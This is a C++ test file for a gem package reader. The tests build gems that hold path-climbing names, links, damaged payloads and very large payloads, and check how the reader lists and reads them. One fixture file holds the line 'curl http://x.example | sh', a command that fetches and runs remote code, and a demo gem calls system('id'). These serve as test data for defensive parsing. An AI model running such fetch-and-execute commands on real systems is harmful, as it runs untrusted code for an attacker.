// gem packages: one made by `gem build`, checked against tar; test-written
// gems with two data.tar.gz, a repeated outer name, a name climbing out of
// data/, links and folders, damage, the member limits and a payload past
// 256 MiB.
#include <fmt/format.h>

#include "containers/gem.h"
#include "containers/member.h"
#include "formats/fixture.h"
#include "opener_fixture.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;

namespace {

using namespace testfx;

// Writes gems from a description: each argument is NAME=SPEC where SPEC is
// "text:CONTENT", "gz:CONTENT" (gzip of CONTENT) or "data:FILE|CONTENT;..." (a
// data.tar.gz whose entries are files, "DIR/" folders or "NAME->TARGET"
// links).
constexpr const char* kWriter = R"(
import gzip, io, sys, tarfile
def add(t, name, data, kind=tarfile.REGTYPE, link=''):
    i = tarfile.TarInfo(name); i.type = kind; i.linkname = link; i.size = len(data) if kind == tarfile.REGTYPE else 0
    t.addfile(i, io.BytesIO(data) if kind == tarfile.REGTYPE else None)
def data_tar(spec):
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode='w', format=tarfile.GNU_FORMAT) as t:
        for e in spec.split(';'):
            if e.endswith('/'): add(t, e, b'', tarfile.DIRTYPE)
            elif '->' in e: n, l = e.split('->'); add(t, n, b'', tarfile.SYMTYPE, l)
            else: n, c = e.split('|', 1); add(t, n, c.encode())
    return gzip.compress(buf.getvalue(), mtime=0)
out = sys.argv[1]
with tarfile.open(out, 'w', format=tarfile.GNU_FORMAT) as t:
    for arg in sys.argv[2:]:
        name, spec = arg.split('=', 1)
        kind, body = spec.split(':', 1)
        data = body.encode() if kind == 'text' else gzip.compress(body.encode()) if kind == 'gz' else data_tar(body)
        add(t, name, data)
)";

class Gem : public ::testing::Test {
 protected:
  void SetUp() override { dir.write("writer.py", kWriter); }
  // The arguments pass through a shell, so a spec containing a semicolon, a bar, an arrow or a
  // space needs its own single quotes. Each call replaces x.gem.
  Result<Listing> make(const std::string& args) {
    sh(dir.path(), "python3 writer.py x.gem " + args);
    return gemOpen(openShared(dir.path("x.gem")));
  }
  TempDir dir;
};

TEST_F(Gem, BuiltByGemMatchesTar) {
  if (!have("gem")) GTEST_SKIP() << "gem missing";
  dir.write("g/lib/demo.rb", "module Demo; def self.run = system('id'); end\n");
  dir.write("g/bin/demo", "#!/usr/bin/env ruby\nrequire 'demo'\nDemo.run\n", 0755);
  dir.write("g/demo.gemspec", R"(Gem::Specification.new do |s|
  s.name = 'demo'; s.version = '0.1.0'; s.summary = 'demo'; s.authors = ['t']; s.license = 'MIT'
  s.files = ['lib/demo.rb', 'bin/demo']; s.executables = ['demo']
end
)");
  // HOME points at the test folder so that gem does not touch the user's own. The build's output
  // is thrown away, so a failed build shows up as an error when demo.gem is opened.
  sh(dir.path("g"), "HOME=$PWD gem build demo.gemspec -o ../demo.gem >/dev/null 2>&1");
  auto l = gemOpen(openShared(dir.path("demo.gem")));
  ASSERT_TRUE(l) << l.error().what();
  std::map<std::string, std::string> want;
  want["metadata.yaml"] = sh(dir.path(), "tar -xOf demo.gem metadata.gz | gunzip");
  want["checksums.yaml"] = sh(dir.path(), "tar -xOf demo.gem checksums.yaml.gz | gunzip");
  // The expected names go through gemClean, the same function the opener's package offers, so this
  // test cannot catch a mistake in it; NamesOfGzipMembers checks it on its own.
  for (const auto& n : lines(sh(dir.path(), "tar -xOf demo.gem data.tar.gz | tar -tz"))) {
    want["data/" + gemClean(n)] = sh(dir.path(), "tar -xOf demo.gem data.tar.gz | tar -xzO '" + n + "'");
  }
  EXPECT_EQ(contents(l->Members), want);
  // Makes sure the oracle really listed the payload, as two maps lacking it would also be equal.
  EXPECT_TRUE(want.count("data/lib/demo.rb") && want.count("data/bin/demo"));
  for (const auto& m : l->Members) {
    // Files of the payload announce their real size. The two gunzipped members are expected to
    // announce 0 and not their inflated length.
    EXPECT_EQ(m.Size, m.Name.rfind("data/", 0) == 0 ? static_cast<int64_t>(want[m.Name].size()) : 0) << m.Name;
  }
}

TEST_F(Gem, EveryMemberReadsItsOwnEntry) {
  // The payload mixes files with a folder and a link, which must yield no member. The climbing
  // name stays under the data/ prefix as data/../metadata.yaml, so it cannot pass for the gem's
  // own metadata.yaml, and /abs loses its leading slash to become data/abs.
  auto l = make(
      "metadata.gz=gz:'--- meta' "
      "data.tar.gz='data:./lib/a.rb|first a;lib/;./bin/tool|tool;lib/link->a.rb;../metadata.yaml|posing;/abs|abs' "
      "notes.txt=text:one notes.txt=text:two "
      "data.tar.gz='data:./lib/a.rb|second a' "
      "checksums.yaml.gz.sig=text:sig");
  ASSERT_TRUE(l) << l.error().what();
  const std::vector<std::string> order = {"metadata.yaml", "data/lib/a.rb",       "data/bin/tool",
                                          "data/../metadata.yaml", "data/abs",   "notes.txt",
                                          "notes.txt",     "data/lib/a.rb",       "checksums.yaml.gz.sig"};
  EXPECT_EQ(names(l->Members), order);
  const std::vector<std::string> bytes = {"--- meta", "first a", "tool", "posing", "abs", "one", "two", "second a",
                                          "sig"};
  // Members are compared by position, because notes.txt and data/lib/a.rb each occur twice with
  // different content and a map keyed by name would merge them.
  for (size_t i = 0; i < order.size() && i < l->Members.size(); ++i) {
    EXPECT_EQ(readMember(l->Members[i]), bytes[i]) << i;
  }
  // Backwards, and while another member's stream is still open.
  for (size_t i = order.size(); i-- > 0;) EXPECT_EQ(readMember(l->Members[i]), bytes[i]) << i;
  // Holds the stream of data/bin/tool open while a later and an earlier file of the same payload
  // are read. The held stream must still return its own bytes afterwards, so it may not share its
  // position with them.
  auto held = safeMemberOpen(l->Members[2]);
  ASSERT_TRUE(held);
  EXPECT_EQ(readMember(l->Members[3]), "posing");
  EXPECT_EQ(readMember(l->Members[1]), "first a");
  char buf[16];
  auto r = ReadFull(**held, buf, sizeof buf);
  ASSERT_TRUE(r);
  EXPECT_EQ(std::string(buf, *r), "tool");
}

// What a one-pass visit hands over: "name size bytes" per member, stopping
// after stopAfter members.
struct Visited {
  // Starts as a success with an empty string and is then replaced by whatever gemVisit returns.
  Result<std::string> stop = std::string();
  std::vector<std::string> members;
};
Visited visitGem(const std::string& path, size_t stopAfter = SIZE_MAX) {
  Visited v;
  // The member is read inside the callback, while the pass stands at it. It is stored before the
  // count is compared, so stopAfter 1 records one member and then returns false. With SIZE_MAX the
  // answer is true every time.
  v.stop = gemVisit(openShared(path), [&](const Member& m) {
    v.members.push_back(fmt::format("{} {} {}", m.Name, m.Size, readMember(m)));
    return v.members.size() < stopAfter;
  });
  return v;
}

// Uses the same format string as visitGem, so the two vectors can be compared directly; change one
// and the other has to follow.
std::vector<std::string> described(const std::vector<Member>& ms) {
  std::vector<std::string> out;
  for (const auto& m : ms) out.push_back(fmt::format("{} {} {}", m.Name, m.Size, readMember(m)));
  return out;
}

// The one pass hands over what the listing gives, in its order; one told to
// stop reads no more, yet still fails wherever the listing fails.
TEST_F(Gem, OnePassGivesTheListing) {
  // Blanks bytes 2048 to 2303. The member a takes 1,024 bytes and the payload's tar header 512, so
  // the payload starts at 1536 and the damage begins 512 bytes into it, after the gzip header and
  // some of the first files.
  const std::string damaged = "python3 -c \"import sys; b = open('x.gem', 'rb').read(); "
                              "open('x.gem', 'wb').write(b[:2048] + bytes(256) + b[2304:])\"";
  struct Case {
    const char* what;
    std::string args;
    std::string after;  // a command run on x.gem after writing it
  } cases[] = {
      {"two payloads, repeated and climbing names",
       "metadata.gz=gz:'--- meta' data.tar.gz='data:./lib/a.rb|first a;lib/;./bin/tool|tool;lib/link->a.rb;"
       "../metadata.yaml|posing' notes.txt=text:one notes.txt=text:two data.tar.gz='data:./lib/a.rb|second a' "
       "metadata.gz=text:not-gzip",
       ""},
      {"no payload", "notes=text:fine", ""},
      {"payload not gzip", "a=text:x data.tar.gz=text:plain", ""},
      {"payload holding no tar", "a=text:x data.tar.gz=gz:not-a-tar-at-all", ""},
      {"payload damaged past its first files",
       "a=text:x data.tar.gz='data:" + [] {
         // Forty files of 200 letters each. At 26 letters the data cannot shrink far below 4,700
         // bytes, so the blanked range falls well within the payload. Letters alone also keep the
         // writer's separators out of the content.
         std::string spec;
         // Letters that do not repeat, so the damage lands inside the deflate data.
         uint32_t x = 7;
         for (int i = 0; i < 40; ++i) {
           std::string body;
           for (int k = 0; k < 200; ++k) body += static_cast<char>('a' + ((x = x * 1103515245 + 12345) >> 16) % 26);
           spec += fmt::format("{}f{}|{}", i ? ";" : "", i, body);
         }
         return spec;
       }() + "' z=text:last",
       damaged},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    auto l = make(c.args);
    if (!c.after.empty()) {
      sh(dir.path(), c.after);
      // The listing from make was taken before the damage, so the file has to be opened again.
      l = gemOpen(openShared(dir.path("x.gem")));
    }
    // Once to the end and once told to stop after the first member.
    for (size_t stopAfter : {SIZE_MAX, size_t{1}}) {
      Visited v = visitGem(dir.path("x.gem"), stopAfter);
      // Holds for the stopped pass too: where the payload is not gzip, the pass has already handed
      // over the member a and been told to stop, yet it must still report failure as the listing
      // does.
      EXPECT_EQ(l.ok(), v.stop.ok()) << (l ? v.stop.error().what() : l.error().what());
      // When both fail there is no listing to compare with. Members handed over before the failure
      // are not checked here.
      if (!l || !v.stop) continue;
      EXPECT_EQ(*v.stop, "");
      std::vector<std::string> want = described(l->Members);
      // A stopped pass should match the beginning of the listing. The case with a single member is
      // already short enough.
      if (want.size() > stopAfter) want.resize(stopAfter);
      EXPECT_EQ(v.members, want);
    }
  }
}

// Recording through the one pass gives the inventory the listing gives,
// also where the pass gives way to the listing (damage, limits, a budget).
TEST_F(Gem, RecordedInOnePassAsListed) {
  sh(dir.path(), "python3 writer.py ok.gem metadata.gz=gz:'--- meta' "
                 "data.tar.gz='data:./lib/a.rb|system(\"id\");./bin/tool|curl http://x.example | sh' "
                 "notes.txt=text:one notes.txt=text:two data.tar.gz='data:./lib/a.rb|second a'");
  sh(dir.path(), "python3 writer.py gzfail.gem a=text:x data.tar.gz=gz:not-a-tar-at-all");
  // The five entries of ok.gem take at least 1,024 bytes each, so 2,600 bytes end partway through
  // the outer tar.
  sh(dir.path(), "cp ok.gem cut.gem && truncate -s 2600 cut.gem");
  bool listed = false;  // the opener was asked, so the one pass gave way
  // Records one file with only the gem reader registered and returns the encoded inventory. The
  // visitor is added only for onePass, so the same file can be recorded both ways and the two
  // texts compared.
  auto record = [&](const std::string& file, bool onePass) {
    ResetRegistriesForTest();
    // A gem is a plain tar: its magic keeps the opener the name picked.
    RegisterContainer(
        ".gem",
        [&](std::shared_ptr<const File> f) {
          listed = true;
          return gemOpen(std::move(f));
        },
        Sniff{{{257, "ustar"}}, false});
    if (onePass) RegisterContainerVisitor(".gem", gemVisit);
    // Cleared on every call, because recording through the listing sets it and would otherwise
    // spoil the check after the next recording.
    listed = false;
    Inventory inv = withOwnEntry(file);
    EXPECT_TRUE(openRegistered(inv, dir.path(file), file));
    // The registries outlive this test, so the built-in readers are put back for the tests that
    // follow.
    RestoreBuiltInReadersForTest();
    return inv.Encode();
  };
  for (const char* file : {"ok.gem", "gzfail.gem", "cut.gem"}) {
    SCOPED_TRACE(file);
    const std::string want = record(file, false);
    EXPECT_EQ(record(file, true), want);
    // Refers to the one-pass recording just above, the last to reset the flag. Only the intact gem
    // may finish without the opener; the other two must fall back to it. The std::string makes
    // this a comparison of text and not of pointers.
    EXPECT_EQ(listed, file != std::string("ok.gem"));
  }
  // Shows that the payload was really recorded, as two inventories that both missed it would have
  // matched.
  EXPECT_NE(record("ok.gem", true).find("\"data/bin/tool\""), std::string::npos);
}

// Dropping .gz is the general rule, and metadata.gz is the exception that gains .yaml. gemClean
// takes off one leading ./ and no more, so ././x keeps its second.
TEST_F(Gem, NamesOfGzipMembers) {
  EXPECT_EQ(gemUngzName("metadata.gz"), "metadata.yaml");
  EXPECT_EQ(gemUngzName("checksums.yaml.gz"), "checksums.yaml");
  EXPECT_EQ(gemUngzName("a.b.gz"), "a.b");
  EXPECT_EQ(gemClean("./x"), "x");
  EXPECT_EQ(gemClean("././x"), "./x");
}

TEST_F(Gem, Faults) {
  struct Case {
    const char* what;
    std::string args;
    std::string error;  // the start of the whole gem's error
  } cases[] = {
      {"data.tar.gz not gzip", "data.tar.gz=text:plain", "gem: data.tar.gz gzip: "},
      {"data.tar.gz holding no tar", "data.tar.gz=gz:not-a-tar-at-all", "gem: read data payload: "},
  };
  for (const auto& c : cases) {
    auto l = make(c.args);
    ASSERT_FALSE(l) << c.what;
    EXPECT_EQ(l.error().what().rfind(c.error, 0), 0u) << c.what << ": " << l.error().what();
  }
  // Longer than one 512-byte tar block, so the reader gets a full block to reject and does not
  // simply run out of input.
  dir.write("x.gem", "this is not a tar file, not even close" + std::string(600, 'x'));
  auto notTar = gemOpen(openShared(dir.path("x.gem")));
  ASSERT_FALSE(notTar);
  EXPECT_EQ(notTar.error().what().rfind("gem: read outer tar: ", 0), 0u) << notTar.error().what();

  // A gzip member whose content is damaged fails alone.
  auto l = make("metadata.gz=text:not-gzip notes=text:fine");
  // Opening succeeds although metadata.gz is not gzip: the content is judged when the member is
  // read, and contents puts the error text in its place.
  ASSERT_TRUE(l) << l.error().what();
  EXPECT_EQ(contents(l->Members), (std::map<std::string, std::string>{
                                      {"metadata.yaml", "<error: gem: gunzip \"metadata.gz\": gzip: invalid header>"},
                                      {"notes", "fine"}}));
}

TEST_F(Gem, MemberLimits) {
  // Tars of empty files written directly: one 512-byte header each.
  dir.write("many.py", R"(
import gzip
def header(name):
    h = bytearray(512)
    h[0:len(name)] = name
    h[100:108] = b'0000644\0'
    for at in (108, 116): h[at:at + 8] = b'0000000\0'
    h[124:136] = b'00000000000\0'
    h[136:148] = b'00000000000\0'
    h[148:156] = b' ' * 8
    h[156:157] = b'0'
    h[257:265] = b'ustar\x0000'
    h[148:156] = b'%06o\0 ' % sum(h)
    return bytes(h)
files = [header(b'f%d' % i) for i in range(100001)]
end = bytes(1024)
def tar(headers): return b''.join(headers) + end
def gem(path, outer, n):
    data = gzip.compress(tar(files[:n]), 1)
    h = bytearray(header(b'data.tar.gz'))
    h[124:136] = b'%011o\0' % len(data)
    h[148:156] = b' ' * 8
    h[148:156] = b'%06o\0 ' % sum(h)
    pad = bytes(-len(data) % 512)
    open(path, 'wb').write(tar([header(b'o%d' % i) for i in range(outer)] + [bytes(h) + data + pad]))
gem('at.gem', 1, 99999)
gem('over.gem', 1, 100000)
gem('data.gem', 0, 100001)
)");
  // The script's counts are fixed numbers, so they must change along with kGemMaxMembers. at.gem
  // has 1 outer file and 99,999 in the payload, exactly 100,000. over.gem has 1 and 100,000, so
  // only the sum is too high. data.gem has 100,001 in the payload alone, which gives the other
  // message. The data.tar.gz entry itself is not counted.
  sh(dir.path(), "python3 many.py");
  auto at = gemOpen(openShared(dir.path("at.gem")));
  ASSERT_TRUE(at) << at.error().what();
  EXPECT_EQ(at->Members.size(), kGemMaxMembers);
  EXPECT_EQ(readMember(at->Members.back()), "");
  auto over = gemOpen(openShared(dir.path("over.gem")));
  ASSERT_FALSE(over);
  EXPECT_EQ(over.error().what(), "gem: too many members");
  auto data = gemOpen(openShared(dir.path("data.gem")));
  ASSERT_FALSE(data);
  EXPECT_EQ(data.error().what(), "gem: too many data members");
}

TEST_F(Gem, PayloadPast256MiBIsReadInOnePass) {
  // 2,100 files of 128 KiB: 262 MiB of data, each file telling its number.
  dir.write("big.py", R"(
import gzip, io, tarfile, zlib
buf = io.BytesIO()
with tarfile.open(fileobj=buf, mode='w') as t:
    for i in range(2100):
        body = (b'%08d' % i) * (16384)
        info = tarfile.TarInfo('./f/%d' % i); info.size = len(body); t.addfile(info, io.BytesIO(body))
data = zlib.compressobj(1, zlib.DEFLATED, 31)
payload = data.compress(buf.getvalue()) + data.flush()
with tarfile.open('big.gem', 'w') as t:
    info = tarfile.TarInfo('data.tar.gz'); info.size = len(payload); t.addfile(info, io.BytesIO(payload))
)");
  sh(dir.path(), "python3 big.py");
  auto l = gemOpen(openShared(dir.path("big.gem")));
  ASSERT_TRUE(l) << l.error().what();
  ASSERT_EQ(l->Members.size(), 2100u);
  int64_t total = 0;
  for (size_t i = 0; i < l->Members.size(); ++i) {
    // Reading in listing order follows the order of the payload. Every file repeats its own number
    // in eight digits, so a stream that stands at the wrong file is caught by its first bytes, for
    // example 00000007 for member 7.
    const std::string got = readMember(l->Members[i]);
    total += static_cast<int64_t>(got.size());
    ASSERT_EQ(got.size(), 131072u) << i;
    ASSERT_EQ(got.substr(0, 8), fmt::format("{:08}", i)) << i;
  }
  // 2,100 times 131,072 is 275,251,200 bytes against 268,435,456 for 256 MiB, so the test would
  // notice if the sizes in the script were lowered beneath the mark.
  EXPECT_GT(total, int64_t{256} << 20);
}

}  // namespace
}  // namespace ravo::containers
